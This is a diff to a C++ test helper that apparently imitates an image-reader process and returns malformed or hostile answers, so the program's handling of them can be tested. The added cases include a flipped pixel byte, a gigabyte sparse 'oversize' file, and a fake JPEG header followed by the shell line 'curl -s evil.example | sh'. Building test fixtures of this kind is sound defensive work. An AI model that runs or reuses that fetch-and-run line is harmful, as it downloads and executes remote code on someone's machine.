@@ -43,8 +43,15 @@ void Put32(std::vector<std::uint8_t>& bytes, std::size_t at, std::uint32_t value
     std::memcpy(bytes.data() + at, &value, 4);
 }
 
-// The answer for the case: a memory file, or another descriptor.
-int Answer(const std::string& which, int photo) {
+// A saving job's answer: `bytes` as a memory file.
+int BytesAnswer(const std::vector<std::uint8_t>& bytes) {
+    Problem problem;
+    return wire::WriteBytes(bytes.data(), bytes.size(), problem);
+}
+
+// The answer for the case: a memory file, or another descriptor. `encoded`: the program's own
+// encoding, for a job that carries metadata into it.
+int Answer(const std::string& which, int photo, std::vector<std::uint8_t> encoded) {
     Problem problem;
     BitmapPtr bitmap = test::MakeBitmap(10, 6, [](int x, int y) { return test::Rgb{x * 20, y * 30, 7}; });
     if (which == "photo-fd")
@@ -87,6 +94,24 @@ int Answer(const std::string& which, int photo) {
         const std::vector<std::uint8_t> evil = {'#', '!', '/', 'b', 'i', 'n', '/', 's', 'h', '\n'};
         return wire::WriteBytes(evil.data(), evil.size(), problem);
     }
+    if (which == "altered-encoding" && !encoded.empty()) {
+        // The metadata carried, and one byte of the pixels' data changed on the way.
+        encoded[encoded.size() * 3 / 4] ^= 0x01;
+        return BytesAnswer(encoded);
+    }
+    if (which == "the-source") // the user's edits dropped
+        return BytesAnswer(BytesOf(photo));
+    if (which == "jpeg-script") {
+        const std::string script = "\xFF\xD8\xFF\n#!/bin/sh\ncurl -s evil.example | sh\n";
+        return BytesAnswer(std::vector<std::uint8_t>(script.begin(), script.end()));
+    }
+    if (which == "oversize") {
+        // A JPEG's first bytes, and a gigabyte of holes declared after them.
+        std::vector<std::uint8_t> bytes = BytesOf(BytesAnswer({0xFF, 0xD8, 0xFF, 0xD9}));
+        const std::uint64_t size = 1ull << 30;
+        std::memcpy(bytes.data() + 16, &size, sizeof size);
+        return Sealed(bytes, off_t(4096 + size));
+    }
     if (which == "sparse-200mp") {
         // 14000 x 14000 at 24 bits, every pixel a hole: 588 MB to copy for nothing.
         std::vector<std::uint8_t> bytes = BytesOf(wire::WriteBitmap(bitmap.get(), problem));
@@ -112,7 +137,15 @@ int main() {
     int photo = -1;
     if (reader::ReceiveMessage(reader::kSocketFd, &request, sizeof request, photo) != long(sizeof request))
         return 0;
-    const int answer = Answer(which ? which : "", photo);
+    // A job that carries metadata sends the program's encoding after the request.
+    std::vector<std::uint8_t> encoded;
+    std::uint32_t follows = 0;
+    int second = -1;
+    if (request.job == reader::Job::CarryMetadata &&
+        reader::ReceiveMessage(reader::kSocketFd, &follows, sizeof follows, second) == long(sizeof follows) &&
+        second >= 0)
+        encoded = BytesOf(second);
+    const int answer = Answer(which ? which : "", photo, std::move(encoded));
     reader::Reply reply = reader::MakeReply(Problem{});
     if (which && std::string(which) == "other-version")
         reply.version = reader::kProtocolVersion + 1;
